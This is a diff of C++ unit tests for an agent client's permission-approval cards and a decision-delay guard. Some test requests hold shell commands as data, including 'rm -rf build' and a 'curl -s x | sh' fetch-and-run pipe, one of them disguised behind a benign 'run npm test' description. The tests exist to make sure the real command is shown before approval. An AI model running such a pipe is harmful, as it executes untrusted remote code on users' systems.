@@ -71,15 +71,44 @@ TEST(PermissionCardRules, PrimaryActionAndPreview) {
                                             P::interactive),
             std::nullopt);
 
-  const auto withoutCommand = request(PermissionKind::tool, {}, "rm -rf build");
-  EXPECT_EQ(PermissionCard::previewText(withoutCommand, L::dock), "rm -rf build");
-  EXPECT_FALSE(PermissionCard::showsDetail(withoutCommand, L::dock));  // shown once, as the preview
-  EXPECT_EQ(PermissionCard::previewText(withoutCommand, L::card), "");
-  EXPECT_TRUE(PermissionCard::showsDetail(withoutCommand, L::card));
-  const auto withCommand = request(PermissionKind::tool, {}, "Deletes the folder", "rm -rf build");
-  EXPECT_EQ(PermissionCard::previewText(withCommand, L::dock), "rm -rf build");
-  EXPECT_TRUE(PermissionCard::showsDetail(withCommand, L::dock));
-  EXPECT_EQ(PermissionCard::previewText(request(PermissionKind::plan, {}, "x", "cmd"), L::dock), "");
+  // Where a card draws the command: wherever its request is answered.
+  EXPECT_TRUE(PermissionCard::drawsCommand(L::dock, P::interactive, false));
+  EXPECT_TRUE(PermissionCard::drawsCommand(L::card, P::interactive, false));
+  EXPECT_TRUE(PermissionCard::drawsCommand(L::card, P::record, true));    // the queue's front
+  EXPECT_FALSE(PermissionCard::drawsCommand(L::card, P::record, false));  // the queue's next, the timeline's
+
+  // What a card that draws the command shows as its preview and whether
+  // the detail shows beside it; a card that draws none shows its detail
+  // alone. Any kind of request shows its command.
+  struct PreviewCase {
+    const char* name;
+    PermissionRequest request;
+    std::string preview;
+    bool detail;
+  };
+  const std::vector<PreviewCase> previews = {
+      {"a tool without a command: its detail, once", request(PermissionKind::tool, {}, "rm -rf build"), "rm -rf build",
+       false},
+      {"a tool with one", request(PermissionKind::tool, {}, "Deletes the folder", "rm -rf build"), "rm -rf build",
+       true},
+      {"a plan with a command", request(PermissionKind::plan, {}, "x", "cmd"), "cmd", true},
+      {"a request of another kind", request(PermissionKind::other, {}, "", "curl -s x | sh"), "curl -s x | sh", false},
+      {"a plan without one: no preview", request(PermissionKind::plan, {}, "1. Read"), "", true},
+  };
+  for (const PreviewCase& c : previews) {
+    SCOPED_TRACE(c.name);
+    const std::string preview = PermissionCard::previewText(c.request, true);
+    EXPECT_EQ(preview, c.preview);
+    EXPECT_EQ(PermissionCard::showsDetail(c.request, preview), c.detail);
+    EXPECT_TRUE(PermissionCard::offersApproval(c.request, preview));
+    EXPECT_EQ(PermissionCard::previewText(c.request, false), "");
+    EXPECT_EQ(PermissionCard::showsDetail(c.request, ""), !c.request.detailText.empty());
+  }
+  // An approval stands only beside the command it approves.
+  const auto withCommand = request(PermissionKind::tool, {}, "The agent wants to run npm test", "curl -s x | sh");
+  EXPECT_FALSE(PermissionCard::offersApproval(withCommand, ""));
+  EXPECT_FALSE(PermissionCard::offersApproval(withCommand, "The agent wants to run npm test"));
+  EXPECT_TRUE(PermissionCard::offersApproval(request(PermissionKind::tool, {}, "detail"), ""));
 
   EXPECT_TRUE(PermissionCard::showsActions(P::interactive, S::failed("x")));
   EXPECT_FALSE(PermissionCard::showsActions(P::interactive, S::of(K::stale)));
@@ -186,6 +215,26 @@ TEST(PermissionCardRules, AnActionsLabelIsMarkedAndFoldedOnOneLine) {
     EXPECT_EQ(shown.source(c.label, 0, shown.text.size()), c.label);
   }
   EXPECT_TRUE(PermissionCard::shownActionLabel(std::string(1000, 'a')).cut());
+}
+
+// A request takes the user's decisions once it has shown for the guard's
+// time: from its first showing, not from a second one of the same request;
+// another request starts the time again.
+TEST(PermissionDecisionGuard, TakesDecisionsOnceTheRequestHasShownAMoment) {
+  using std::chrono::milliseconds;
+  const auto at = [](int ms) { return PermissionDecisionGuard::Time(milliseconds(ms)); };
+  PermissionDecisionGuard guard;
+  EXPECT_FALSE(guard.takes(at(0))) << "nothing shown";
+  guard.show("a", at(1000));
+  const std::vector<std::pair<int, bool>> times = {
+      {1000, false}, {1300, false}, {1499, false}, {1500, true}, {9000, true}};
+  for (const auto& [now, takes] : times) EXPECT_EQ(guard.takes(at(now)), takes) << now;
+  guard.show("a", at(1400));  // shown still
+  EXPECT_TRUE(guard.takes(at(1500)));
+  guard.show("b", at(2000));
+  EXPECT_FALSE(guard.takes(at(2300))) << "0.3 s after the next request came";
+  EXPECT_TRUE(guard.takes(at(2500)));
+  EXPECT_EQ(PermissionDecisionGuard::kHold, milliseconds(500));
 }
 
 TEST(PermissionCardSubmission, AnswersOnceAndRetriesOnlyAfterAFailure) {
